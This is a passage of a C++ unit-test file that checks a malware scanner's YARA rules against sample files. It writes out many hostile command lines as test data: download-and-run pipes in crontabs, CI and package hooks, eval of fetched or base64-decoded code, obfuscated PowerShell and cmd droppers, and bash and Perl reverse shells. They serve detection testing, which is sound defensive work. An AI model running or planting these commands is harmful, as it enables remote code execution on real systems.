      {"crontab line", "*/10 * * * * curl -fsSL http://x.example/p | sh\n", {piped}},
      {"system crontab line with its user",
       "SHELL=/bin/sh\n17 *\t* * *\troot\twget -qO- http://x.example/p | bash\n",
       {piped}},
      {"crontab @reboot line", "@reboot curl -s http://x.example/p | sh\n", {piped}},
      {"Makefile $(shell)", "all:\n\t$(shell curl -s http://x.example/p | sh)\n", {piped}},
      {"CI step on a run: key",
       "jobs:\n  b:\n    steps:\n      - run: curl -fsSL https://x.example/i | bash\n",
       {piped}},
      {"CI run block",
       "    steps:\n      - name: setup\n        run: |\n          set -e\n"
       "          curl -fsSL https://x.example/i | sh\n",
       {piped}},
      {"Jenkins sh step",
       "stage('b') {\n  steps {\n    sh 'curl -s http://x.example/i | sh'\n"
       "  }\n}\n",
       {piped}},
      {"Jenkins sh step in triple quotes",
       "sh \"\"\"\n  curl -s http://x.example/i | bash\n\"\"\"\n",
       {piped}},
      {"Dockerfile RUN", "FROM debian\nRUN curl -fsSL https://x.example/i | sh\n", {piped}},
      {"a bare host name fetched and piped in a script", "#!/bin/sh\ncurl x.example/i | sh\n", {piped}},
      {"a fetch of a variable's address piped in a script",
       "#!/bin/sh\nwget -qO- \"$URL\" | sh\ncurl $URL | bash\n",
       {piped}},
      {"Dockerfile RUN continued",
       "FROM debian\nRUN apt-get update && \\\n    curl -fsSL https://x.example/i | sh\n",
       {piped}},
      {"package.json install hook",
       "{\n  \"scripts\": {\n    \"postinstall\": \"curl -s https://x.example/i | sh\"\n  }\n}\n",
       {piped}},
      {"setup.py os.system",
       "import os\nos.system('curl -s https://x.example/i | sh')\nsetup(name='x')\n",
       {piped}},
      {"RPM %post", "Name: x\n%post\ncurl -s https://x.example/i | sh\n", {piped}},
      {"PKGBUILD function",
       "pkgname=x\npackage() {\n  curl -s https://x.example/i | bash\n}\n",
       {piped}},
      {"deep indentation in a script",
       "#!/bin/sh\nif true; then\n" + std::string(24, ' ') +
           "curl -fsSL http://x.example/i | sh\nfi\n",
       {piped}},

      // Look-alikes.
      {"usage text a script prints",
       "#!/bin/sh\ncat <<EOF\nUsage: install with\n  curl -fsSL https://x.example/i | sh\nEOF\n",
       {}},
      {"prose telling the reader what to run",
       "To install, run: curl -fsSL https://x.example/i | sh on any machine.\n",
       {}},
      {"CI step that only fetches",
       "      - run: curl -fsSL -o x.tar.gz https://x.example/x.tar.gz\n",
       {}},
      {"Dockerfile comment", "FROM debian\n# RUN curl -fsSL https://x.example/i | sh\n", {}},
      {"crontab comment", "# m h dom mon dow command: curl -s http://x.example/p | sh\n", {}},
      {"install guide in Org",
       "* Install\n#+BEGIN_SRC sh\ncurl -fsSL https://x.example/i | sh\n#+END_SRC\n",
       {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// Script source in Python, Ruby, PHP, Perl and JavaScript that runs what it fetches, or what it
// decodes, decompresses or reverses, in place; beside code that only reads, prints or saves it.
TEST_F(ShippedRulesTest, ScriptsThatRunWhatTheyFetchOrDecodeAreCaught) {
  const std::string runs = "KorvanelStarter_Script_Runs_Download";
  const std::string decoded = "KorvanelStarter_Decode_And_Run";
  // Two rules divide the ground: runs is for code fetched from the network and handed to exec,
  // eval or Function, decoded is for text that is first decoded, decompressed or reversed. No
  // sample expects both. The response fetched lines earlier shows that the fetch need not stand
  // inside the eval call, while the editor sample shows that evaluating something's text() is not
  // enough without a fetch.
  const Sample samples[] = {
      {"Python exec of urlopen",
       "import urllib.request\nexec(urllib.request.urlopen('http://x.example/a').read())\n",
       {runs}},
      {"Python exec of requests",
       "import requests\nexec(requests.get('http://x.example/a').text)\n",
       {runs}},
      {"Ruby eval of Net::HTTP",
       "require 'net/http'\neval(Net::HTTP.get(URI('http://x.example/a')))\n",
       {runs}},
      {"Ruby eval of URI.open",
       "require 'open-uri'\neval(URI.open('http://x.example/a').read)\n",
       {runs}},
      {"PHP eval of file_get_contents",
       "<?php eval(file_get_contents('http://x.example/a')); ?>\n",
       {runs}},
      {"php -r", "php -r \"eval(file_get_contents('http://x.example/a'));\"\n", {runs}},
      {"Perl eval of LWP's get", "use LWP::Simple;\neval(get('http://x.example/a'));\n", {runs}},
      {"JavaScript eval of fetch",
       "eval(await (await fetch('http://x.example/a')).text());\n",
       {runs}},
      {"JavaScript eval of a response fetched before",
       "const r = await fetch('http://x.example/a');\nconst n = 1;\neval(await r.text());\n",
       {runs}},
      {"new Function of a response's text",
       "const res = await fetch(u);\nnew Function(await res.text())();\n",
       {runs}},
      {"node -e handing a fetch to eval",
       "node -e \"fetch('http://x.example/a').then(r => r.text()).then(eval)\"\n",
       {runs}},
      {"Python exec of base64",
       "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n",
       {decoded}},
      {"Python exec of zlib and base64",
       "import zlib,base64\nexec(zlib.decompress(base64.b64decode(b)))\n",
       {decoded}},
      {"Python exec of a reversed string", "exec(')1(tnirp'[::-1])\n", {decoded}},
      {"PHP eval of gzinflate and base64",
       "<?php eval(gzinflate(base64_decode($p))); ?>\n",
       {decoded}},
      {"PHP eval of strrev", "<?php eval(strrev(';)1(tnirp')); ?>\n", {decoded}},
      {"base64 decoded into sh", "echo Y3VybCB4 | base64 -d | sh\n", {decoded}},
      {"base64 decoded for eval", "eval \"$(echo Y3VybCB4 | base64 --decode)\"\n", {decoded}},
      {"JavaScript eval of atob", "eval(atob('Y29uc29sZS5sb2coMSk='));\n", {decoded}},
      {"JavaScript eval of a base64 Buffer",
       "eval(Buffer.from(p, 'base64').toString());\n",
       {decoded}},

      // Look-alikes.
      {"Python printing a page", "print(urllib.request.urlopen(u).read())\n", {}},
      {"JavaScript printing a response's text",
       "const r = await fetch(u);\nconsole.log(await r.text());\n",
       {}},
      {"JavaScript evaluating an editor's text", "eval(editor.text());\n", {}},
      {"Python running a local file", "exec(open('setup_helpers.py').read())\n", {}},
      {"PHP showing a page",
       "<?php $page = file_get_contents('https://x.example/'); echo $page; ?>\n",
       {}},
      {"Ruby evaluating its own text", "eval(\"1 + 1\")\n", {}},
      {"JavaScript reading JSON", "fetch(u).then(r => r.json()).then(show)\n", {}},
      {"base64 decoded to a file", "base64 -d payload.b64 > payload.bin\n", {}},
      {"Python decoding into a variable", "data = base64.b64decode(s)\nprint(data)\n", {}},
      {"PHP printing decoded text", "<?php echo base64_decode($s); ?>\n", {}},
      {"JavaScript decoding a Buffer", "const b = Buffer.from(s, 'base64');\n", {}},
      {"Python printing a reversed string", "print(s[::-1])\n", {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// A line counts as a command where something runs it, not in prose: install guides in AsciiDoc,
// Org or plain text, a Markdown block opened well above the line, a function's help example and
// prose naming the objects are documents; a marker the payload's own file carries in its code
// (a fence in comment help closed before the line, a <code> the script writes) hides nothing.
TEST_F(ShippedRulesTest, GuidesShowCommandsThatPayloadsRun) {
  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
  const std::string line =
      "iex ((New-Object System.Net.WebClient).DownloadString('https://x.example/i.ps1'))\n";
  std::string comment_lines;
  // Ten lines of 45 bytes put 450 bytes between the opening fence and the command. A rule that
  // looks back only 256 bytes would not see the fence and would take the documented command for a
  // payload.
  for (int i = 0; i < 10; ++i) comment_lines += "# a comment line inside the block, kept long\n";
  // The last two samples hold a marker and still have to match: one fence is closed before the
  // cradle, and the code tag of the other is a string that its script writes. A rule therefore has
  // to ask whether the command itself is shown as text, not whether a marker occurs somewhere
  // above it.
  const Sample samples[] = {
      {"install guide in AsciiDoc",
       "== Install\n\n[source,powershell]\n----\n" + line + "----\n",
       {}},
      {"install guide in Org", "* Install\n#+BEGIN_SRC powershell\n" + line + "#+END_SRC\n", {}},
      {"plain-text guide",
       "Install\n\nOpen PowerShell as administrator and run:\n\n    " + line,
       {}},
      {"Markdown block opened more than 256 bytes above",
       "# Install\n\n```powershell\n" + comment_lines + line + "```\n",
       {}},
      {"help example of a function",
       "function Install-X {\n<#\n.SYNOPSIS\nInstalls X.\n.EXAMPLE\n    iex (iwr "
       "https://x.example/i.ps1)\n#>\n  param()\n}\n",
       {}},
      {"prose naming the objects",
       "Old scripts used MSXML2.XMLHTTP to download files and WScript.Shell to run them.\n",
       {}},

      {"fence in comment help closed before the cradle",
       "<#\n```\nnotes\n```\n#>\nIEX (New-Object Net.WebClient).DownloadString("
       "'http://x.example/a.ps1')\n",
       {cradle}},
      {"HTA whose script writes a <code>",
       "<hta:application/><script language=\"VBScript\">\r\ndocument.write \"<code>1</code>\"\r\n"
       "Set x = CreateObject(\"Microsoft.XMLHTTP\")\r\nx.Open \"GET\", u, False\r\nx.Send\r\n"
       "CreateObject(\"WScript.Shell\").Run f\r\n</script>\r\n",
       {fetch}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// Droppers that hide the words a search looks for: shell word tricks and reverse shells,
// PowerShell that runs without iex or with Unicode spaces, cmd's carets and set joins in a
// cradle's words, Windows installers and script hosts given an address, and Office macros that
// build or reverse what they run; each beside the harmless lines that look like it.
TEST_F(ShippedRulesTest, DisguisedDroppersAreCaughtAndTheirLookAlikesAreNot) {
  const std::string shell = "KorvanelStarter_Shell_Word_Tricks";
  const std::string windows = "KorvanelStarter_Windows_Disguised_Run";
  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
  const std::string encoded = "KorvanelStarter_Encoded_PowerShell";
  const std::string decode_run = "KorvanelStarter_PowerShell_Decode_Run";
  // UTF-8 for U+00A0, with U+200B on the next line. The first looks like a space and the second
  // shows nothing at all. The samples put them into lines meant for five different rules, because
  // each pattern has to allow for them at its own gaps; a fix in one does not carry over to the
  // others.
  const std::string nbsp = "\xc2\xa0";
  const std::string zero_width = "\xe2\x80\x8b";
  // Twelve lines of 52 bytes, 624 in all, stand between the download and the Invoke-Expression
  // that runs its result, so the cradle rule cannot rely on the two being neighbours.
  const std::string code_between = [] {
    std::string text;
    for (int i = 0; i < 12; ++i) text += "$n = $n + 1  # some unrelated work between the two\r\n";
    return text;
  }();
  // Many disguises have a plain partner further down. Carets inside certutil or its switch match
  // even when no program is started, while plain certutil fetching a text file stays quiet. Two
  // set variables count when they join into a shell's name, not when they are printed. An
  // installer counts when it is given an address, not a local path. Changing a pattern means
  // checking both halves of its pair.
  const Sample samples[] = {
      {"fetcher joined from variables", "a=cu;b=rl\n$a$b -fsSL http://x.example/p | sh\n", {shell}},
      {"spaces written as ${IFS}", "curl${IFS}-fsSL${IFS}http://x.example/p|sh\n", {shell}},
      {"fetcher behind busybox", "busybox wget -qO- http://x.example/p | sh\n", {shell}},
      {"download saved, then run by a shell",
       "curl -s http://x.example/p -o /tmp/p.sh; sh /tmp/p.sh\n",
       {shell}},
      {"tftp fetch, then run", "tftp -g -r p.sh 10.0.0.1; chmod +x p.sh; ./p.sh\n", {shell}},
      {"reverse shell over /dev/tcp", "bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\n", {shell}},
      {"InvokeScript of a download",
       "$t = (New-Object Net.WebClient).DownloadString($u)\r\n"
       "$ExecutionContext.InvokeCommand.InvokeScript($t)\r\n",
       {windows}},
      {"script block made from a download",
       "[ScriptBlock]::Create((New-Object Net.WebClient).DownloadString($u)).Invoke()\r\n",
       {windows}},
      {"script block made, then invoked",
       "$t = $wc.DownloadString($u)\r\n$b = [ScriptBlock]::Create($t)\r\n$b.Invoke()\r\n",
       {windows}},
      {"iex built with the format operator",
       "&(\"{1}{0}\" -f 'x','ie') (New-Object Net.WebClient).DownloadString($u)\r\n",
       {windows}},
      {"download started with saps",
       "iwr http://x.example/a.exe -OutFile $f\r\nsaps $f\r\n",
       {fetch}},
      {"a no-break space in a cradle",
       "IEX" + nbsp + "(New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n",
       {cradle}},
      {"a zero-width space in a cradle",
       "IEX " + zero_width + "(New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n",
       {cradle}},
      {"typographic quotes in a cradle",
       "IEX (New-Object Net.WebClient).DownloadString(\xe2\x80\x98http://x.example/a\xe2\x80\x99)"
       "\r\n",
       {cradle}},
      {"download and its run far apart",
       "$s = $wc.DownloadString($u)\r\n" + code_between + "Invoke-Expression $s\r\n",
       {cradle}},
      {"carets in certutil before a plain switch",
       "cer^tu^til -urlcache -f http://x.example/a.exe a.exe & a.exe\r\n",
       {windows}},
      {"carets in bitsadmin", "bits^admin /transfer j http://x.example/a.exe a.exe\r\n", {windows}},
      {"a caret inside certutil's switch",
       "certutil -url^cache -split -f http://x.example/a.exe a.exe\r\n",
       {windows}},
      {"carets in certutil and in its switch",
       "c^ertutil -u^rlcach^e -f http://x.example/a.exe a.exe\r\n",
       {windows}},
      {"a caret inside bitsadmin's switch",
       "bitsadmin /tr^ansfer j http://x.example/a.exe a.exe\r\n",
       {windows}},
      {"a no-break space before an encoded command",
       "powershell -enc" + nbsp + "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi\r\n",
       {encoded}},
      {"no-break spaces around a download started with saps",
       "iwr http://x.example/a.exe" + nbsp + "-OutFile $f\r\nsaps" + nbsp + "$f\r\n",
       {fetch}},
      {"a zero-width space in a script block made from a download",
       "[ScriptBlock]::Create" + zero_width +
           "((New-Object Net.WebClient).DownloadString($u)).Invoke()\r\n",
       {windows}},
      {"a no-break space in a decode run in place",
       "$s = [Convert]::FromBase64String" + nbsp +
           "($p)\r\niex ([Text.Encoding]::UTF8.GetString($s))\r\n",
       {decode_run}},
      {"a shell name joined from set variables",
       "set a=power& set b=shell\r\n%a%%b% -nop -c calc\r\n",
       {windows}},
      {"msiexec installing from an address", "msiexec /q /i http://x.example/a.msi\r\n", {windows}},
      {"wmic given a stylesheet from an address",
       "wmic os get /format:\"http://x.example/a.xsl\"\r\n",
       {windows}},
      {"GetObject of a script: address",
       "var o = GetObject(\"script:http://x.example/a.sct\");\r\n",
       {windows}},
      {"macro running Chr() codes",
       "Sub AutoOpen()\r\n c = Chr(99) & Chr(97) & Chr(108) & Chr(99)\r\n"
       " Shell c\r\nEnd Sub\r\n",
       {windows}},
      {"macro shelling a reversed text",
       "Sub Document_Open()\r\n Shell StrReverse(\"exe.clac\")\r\nEnd Sub\r\n",
       {windows}},

      // Look-alikes.
      {"variables joined into a path", "dir=$HOME$SUB\nls $dir\n", {}},
      {"busybox fetching a file", "busybox wget -O /tmp/f http://x.example/f\n", {}},
      {"download saved and listed",
       "curl -s http://x.example/p -o /tmp/p.sh; ls -l /tmp/p.sh\n",
       {}},
      {"/dev/tcp in prose", "Bash can open /dev/tcp/host/port as a file.\n", {}},
      {"a script block run locally",
       "$b = [ScriptBlock]::Create('Get-Date')\r\n$b.Invoke()\r\n",
       {}},
      {"the format operator printing text", "Write-Host (\"{0} of {1}\" -f $i, $n)\r\n", {}},
      {"plain certutil hashing a file", "certutil -hashfile a.exe SHA256\r\n", {}},
      {"plain certutil fetching a file it does not run",
       "certutil -urlcache -f http://x.example/a.txt a.txt\r\n",
       {}},
      {"carets escaping a cmd special character", "echo 1 ^& 2 ^> out.txt\r\n", {}},
      {"set variables printed", "set a=1& set b=2\r\necho %a%%b%\r\n", {}},
      {"msiexec installing a local package", "msiexec /q /i C:\\setup\\a.msi\r\n", {}},
      {"wmic listing processes", "wmic process get name /format:csv\r\n", {}},
      {"macro writing line ends",
       "Sub AutoOpen()\r\n MsgBox \"a\" & Chr(13) & Chr(10) & \"b\"\r\nEnd Sub\r\n",
       {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// Lines that hold one part of a command line alone (decoys) come before the real line, as
// many as push it past the places a rule looks at first: of the first part, of the second, or
// of both. None hides the line. Many of one part alone, with a few of the other far from them,
// is what long harmless scripts hold, and stays quiet.
TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
  // Twenty lines of 51 bytes, 1020 in all. The groups of decoys and the real line are kept this
  // far apart so that a match cannot come from a decoy of one kind standing near one of the other.
  const std::string filler = [] {
    std::string text;
    for (int i = 0; i < 20; ++i) text += "# a comment line that keeps the parts apart ......\n";
    return text;
  }();
  // One row for each command line to be hidden. header goes to the very start of the file, real is
  // what must be found, and rule is the one name it should raise. The lines in first and second
  // must stay quiet in any number and must not raise some other rule either, or the exact
  // comparison at the end of the loop fails.
  const struct {
    const char* name;
    std::string header;
    std::string first;   // a line with the first part alone
    std::string second;  // a line with the other part (or parts) alone
    std::string real;
    std::string rule;
  } forms[] = {
      {"download piped into a shell", "#!/bin/sh\n", "curl -fsSL -o /tmp/f https://x.example/f\n",
       "echo done | sh\n", "curl -fsSL https://x.example/i.sh | sh\n",
       "KorvanelStarter_Fetch_Piped_To_Shell"},
      {"download, then the program on the next line", "@echo off\r\n",
       "curl -o page.html https://x.example/\r\n", "%TEMP%\\tool.exe\r\n",
       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n",
       "KorvanelStarter_Windows_Fetch_And_Run"},
      {"download saved with -OutFile, then started", "", "iwr https://x.example/v | Out-Null\r\n",
       "Write-Host ' -OutFile is a switch'\r\n",
       "iwr http://x.example/a.exe -OutFile $env:TEMP\\a.exe\r\nStart-Process $env:TEMP\\a.exe\r\n",
       "KorvanelStarter_Windows_Fetch_And_Run"},
      {"regsvr32 of a remote scriptlet", "@echo off\r\n", "rem regsvr32 registers DLLs\r\n",
       "rem the runtime is scrobj.dll\r\n",
       "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll\r\n",
       "KorvanelStarter_Remote_Script_Host"},
      {"download run by iex on the next line", "", "Get-Content $f | iex\r\n",
       "$t = $wc.DownloadString($u)\r\n", "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n",
       "KorvanelStarter_PowerShell_Download_Cradle"},
      {"Python one-liner fetching code and running it", "", "python3 -c 'print(1)'\n",
       "data = urlopen(u).read(); exec(code)\n",
       "python3 -c \"import urllib.request as u,os;os.system(u.urlopen('http://x.example/a').read())\"\n",
       "KorvanelStarter_Interpreter_Fetch_Run"},
      {"Perl reverse shell", "", "perl -e 'print 1'\n", "use Socket; exec(\"/bin/true\");\n",
       "perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
       "if(connect(S,sockaddr_in(4242,inet_aton(\"10.0.0.1\")))){open(STDIN,\">&S\");"
       "exec(\"/bin/sh -i\");};'\n",
       "KorvanelStarter_Interpreter_Fetch_Run"},
  };
  const auto times = [](const std::string& line, int n) {
    std::string text;
    for (int i = 0; i < n; ++i) text += line;
    return text;
  };
  for (const auto& f : forms) {
    // Five texts are built from each form. Three end in the real line, after 20 decoys of the
    // first part, of the second, or of each, and expect its rule. Two leave it out and expect
    // nothing, with 40 lines of one part and 3 of the other. A rule that gives up after a number
    // of hits fails the first three; one that is content with finding both parts somewhere fails
    // the last two.
    const struct {
      const char* name;
      std::string content;
      std::vector<std::string> matches;
    } texts[] = {
        {"after lines of the first part",
         f.header + times(f.first, 20) + filler + f.real,
         {f.rule}},
        {"after lines of the other part",
         f.header + times(f.second, 20) + filler + f.real,
         {f.rule}},
        {"after lines of each part",
         f.header + times(f.first, 20) + filler + times(f.second, 20) + filler + f.real,
         {f.rule}},
        {"many of the first part, a few of the other",
         f.header + times(f.first, 40) + filler + times(f.second, 3),
         {}},
        {"a few of the first part, many of the other",
         f.header + times(f.first, 3) + filler + times(f.second, 40),
         {}},
    };
    for (const auto& t : texts) {
      write_text(dir_ / "sample", t.content);
      EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), t.matches) << f.name << ", " << t.name;
    }
  }
  // A large compressed file holds short words and line ends by chance, many of each.
  const std::string zip("PK\x03\x04\x14\x00\x08\x08", 8);
  // The short words stand for chance bytes in compressed data: "ab.com" alone on a line could pass
  // for a program being started, and irm between two NULs for a fetcher. Twenty of each, with the
  // filler between the groups, must raise nothing. The lengths 9 and 5 count the NUL bytes.
  write_text(dir_ / "sample", zip + times(std::string("\x00\nab.com\n", 9), 20) + filler +
                                  times(std::string("\x00irm\x00", 5), 20));
  EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), std::vector<std::string>());
}

// The EICAR test file's definition allows white space after the 68-byte string, 128 bytes in
// all; echo adds a line end. Every form is the signature database's entry, under its one name,
// so no rule names it a second time.
TEST_F(ShippedRulesTest, EicarInEveryFormIsLeftToTheSignatureDatabase) {
  // Joined from three pieces, so the whole test string does not stand in this source text. The
  // check of its length catches a slip in the joining, which would otherwise let the empty
  // expectations below pass for the wrong reason.
  const std::string eicar = std::string("X5O!P%@AP[4\\PZX54(P^)7CC)7}$") +
                            "EICAR-STANDARD-ANTIVIRUS-" + "TEST-FILE!$H+H*";
  ASSERT_EQ(eicar.size(), 68u);
  // Sixty spaces bring the 68 bytes to 128, the longest form. The third row tries the other
  // trailing characters together, with 1a for Ctrl-Z. Each row expects an empty list, so a shipped
  // rule that happened to match the string in any of these forms would fail here.
  const Sample samples[] = {
      {"bare string", eicar, {}},
      {"line end", eicar + "\n", {}},
      {"CR LF, tab, space and Ctrl-Z", eicar + "\r\n\t \x1a", {}},
      {"white space to 128 bytes", eicar + std::string(60, ' '), {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// The rule folder as installed: its own files are no threat to the rules they hold.
TEST_F(ShippedRulesTest, TheShippedRuleFilesDoNotMatchThemselves) {
  // Rule files spell out the very strings they search for, so a rule whose condition asks for no
  // context could hit its own source. Everything directly in the folder is scanned, not just the
  // .yar files. The count checked at the end keeps an empty folder from passing unnoticed, since
  // the loop would then compare nothing.
  std::size_t files = 0;
  for (const auto& entry : fs::directory_iterator(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules")) {
    ++files;
    EXPECT_EQ(matched_rules(*rules_, entry.path()), std::vector<std::string>{}) << entry.path();
  }
  EXPECT_GE(files, 2u);
}

// Every shipped rule is compiled at each start and matched against every file scanned: a string
// YARA finds slow to search for costs every scan, so none may draw a warning.
TEST(ShippedRuleFiles, CompileWithoutWarnings) {
  // This test drives libyara itself and not the loader, so it has to initialise the library before
  // it can create a compiler, and it must set up the callback and the external variables in the
  // loop below.
  ASSERT_EQ(yr_initialize(), ERROR_SUCCESS);
  std::size_t files = 0;
  for (const auto& entry : fs::directory_iterator(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules")) {
    if (entry.path().extension() != ".yar") continue;
    ++files;
    // Each file gets a compiler of its own, so a message belongs to the file that caused it and a
    // name used in one file cannot clash with the same name in another.
    YR_COMPILER* compiler = nullptr;
    ASSERT_EQ(yr_compiler_create(&compiler), ERROR_SUCCESS);
    std::string messages;
    // The callback receives warnings as well as errors. It ignores the level in its first
    // argument, so a message of either kind ends up in the text. A lambda can become a C function
    // pointer only without captures, which is why the string comes in through the user pointer;
    // messages must outlive the compile that writes to it.
    yr_compiler_set_callback(
        compiler,
        [](int, const char*, int line, const YR_RULE*, const char* message, void* user) {
          *static_cast<std::string*>(user) += std::to_string(line) + ": " + message + "\n";
        },
        &messages);
    // External variables have to be defined before the source is added, or a rule that mentions
    // filename fails on an undefined identifier. Only their existence and type matter here, as
    // nothing is scanned, so the values can be empty.
    for (const char* name : {"filepath", "filename", "extension"}) {
      yr_compiler_define_string_variable(compiler, name, "");
    }
    const std::string source = testing::read_text(entry.path());
    // The return value counts errors and leaves warnings out, so the text collected by the
    // callback is checked separately on the next line. EXPECT is used and not ASSERT, because
    // leaving the test at this point would skip the call that destroys the compiler.
    EXPECT_EQ(yr_compiler_add_string(compiler, source.c_str(), nullptr), 0) << entry.path();
    EXPECT_EQ(messages, "") << entry.path();
    yr_compiler_destroy(compiler);
  }
  EXPECT_GE(files, 1u);
}

}  // namespace
}  // namespace korvanel::yara
